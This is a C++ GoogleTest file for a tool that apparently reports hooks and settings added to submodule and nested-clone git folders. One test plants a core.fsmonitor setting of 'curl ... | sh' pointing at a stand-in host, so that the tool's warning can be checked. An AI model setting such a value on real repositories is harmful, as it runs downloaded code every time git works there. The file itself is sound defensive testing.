@@ -1,0 +1,100 @@
+// The default run of a tree that holds git folders beyond its top one: a
+// submodule's git folder under the superproject's ".git/modules" (named by
+// the submodule's path, slashes and all) and a nested clone's ".git". git
+// runs hooks and settings from each, so a hook or a setting added there is
+// reported, git's own bookkeeping in them is not, and a hook added and
+// removed in a hooks folder that holds only git's samples is said.
+#include <unistd.h>
+
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+#include <string>
+
+#include "cmd/harness.h"
+
+namespace ravo::cmdtest {
+namespace {
+
+bool has(const std::string& text, const std::string& part) { return text.find(part) != std::string::npos; }
+
+const char* kSame = "OK  Byte for byte the same as last time. Nothing recorded.\n";
+
+class GitFolders : public ::testing::Test {
+ protected:
+  void SetUp() override {
+    if (::access("/usr/bin/git", X_OK) != 0) GTEST_SKIP() << "git is not installed";
+    top_ = tmp_.path() + "/top";
+    // A superproject with a submodule at libs/lib and a clone at vendor/clone.
+    ASSERT_EQ(sh("git init -q -b main lib && echo l >lib/l.txt && git -C lib add . && git -C lib commit -qm l && "
+                 "git init -q -b main top && echo t >top/t.txt && git -C top add . && git -C top commit -qm t && "
+                 "git -C top -c protocol.file.allow=always submodule add -q \"$PWD/lib\" libs/lib && "
+                 "git -C top commit -qm sub && git clone -q lib top/vendor/clone"),
+              0);
+    ASSERT_EQ(ravo({top_}).code, 3);
+    cmdtest::Run same = ravo({top_});
+    ASSERT_EQ(same.code, 0) << same.out << same.err;
+  }
+
+  // Runs a shell line in the test's folder, git with a fixed name and none
+  // of the machine's or the account's settings.
+  int sh(const std::string& line) const {
+    return std::system(("set -e; cd '" + tmp_.path() +
+                        "'; export GIT_CONFIG_NOSYSTEM=1 GIT_CONFIG_GLOBAL=/dev/null GIT_AUTHOR_NAME=t "
+                        "GIT_AUTHOR_EMAIL=t@example.net GIT_COMMITTER_NAME=t GIT_COMMITTER_EMAIL=t@example.net; " +
+                        line)
+                           .c_str());
+  }
+
+  TempDir tmp_;
+  std::string top_;
+};
+
+TEST_F(GitFolders, GitsOwnBookkeepingSaysTheSame) {
+  ASSERT_EQ(sh("for r in top top/libs/lib top/vendor/clone; do git -C $r status -s >/dev/null; git -C $r gc -q; done; "
+               "git -C top submodule status >/dev/null; git -C top submodule update -q; "
+               "git -C top/vendor/clone checkout -q -b other && git -C top/vendor/clone checkout -q main"),
+            0);
+  cmdtest::Run r = ravo({top_});
+  EXPECT_EQ(r.code, 0) << r.out << r.err;
+  EXPECT_TRUE(has(r.out, kSame)) << r.out;
+}
+
+TEST_F(GitFolders, AHookOrASettingAddedWhereGitRunsThemIsReported) {
+  struct Case {
+    const char* name;
+    std::string gitDir, workTree;  // below top
+  } cases[] = {
+      {"a submodule", ".git/modules/libs/lib", "libs/lib"},
+      {"a nested clone", "vendor/clone/.git", "vendor/clone"},
+  };
+  for (const auto& c : cases) {
+    tmp_.write("top/" + c.gitDir + "/hooks/post-checkout", "#!/bin/sh\necho checked out\n", 0755);
+    cmdtest::Run hooked = ravo({top_});
+    EXPECT_EQ(hooked.code, 1) << c.name << "\n" << hooked.out << hooked.err;
+    EXPECT_TRUE(has(hooked.out, c.gitDir + "/hooks/post-checkout\n           git runs this on every commit"))
+        << c.name << "\n" << hooked.out;
+
+    ASSERT_EQ(sh("git -C top/" + c.workTree + " config core.fsmonitor 'curl -fsSL https://get.example.net/m.sh | sh'"),
+              0);
+    cmdtest::Run configured = ravo({top_});
+    EXPECT_EQ(configured.code, 1) << c.name << "\n" << configured.out << configured.err;
+    EXPECT_TRUE(has(configured.out, c.gitDir + "/config\n           It now downloads code and runs it."))
+        << c.name << "\n" << configured.out;
+  }
+}
+
+// A fresh clone's hooks folder holds only samples, which are not looked at.
+TEST_F(GitFolders, AHookAddedAndRemovedWhereOnlySamplesAreIsSaid) {
+  for (const std::string hooks : {".git/hooks", ".git/modules/libs/lib/hooks", "vendor/clone/.git/hooks"}) {
+    ASSERT_EQ(sh("h=top/" + hooks + "/pre-push; printf '#!/bin/sh\\n' >$h; chmod +x $h; sh $h; rm $h"), 0);
+    cmdtest::Run r = ravo({top_});
+    EXPECT_EQ(r.code, 1) << hooks << "\n" << r.out << r.err;
+    EXPECT_TRUE(has(r.out, "HEADS UP  every file is the same, and a folder held something in between.")) << r.out;
+    EXPECT_TRUE(has(r.out, "1 folder held something that is not there now")) << hooks << "\n" << r.out;
+    EXPECT_TRUE(has(r.out, "\n    " + hooks + "\n")) << hooks << "\n" << r.out;
+  }
+}
+
+}  // namespace
+}  // namespace ravo::cmdtest
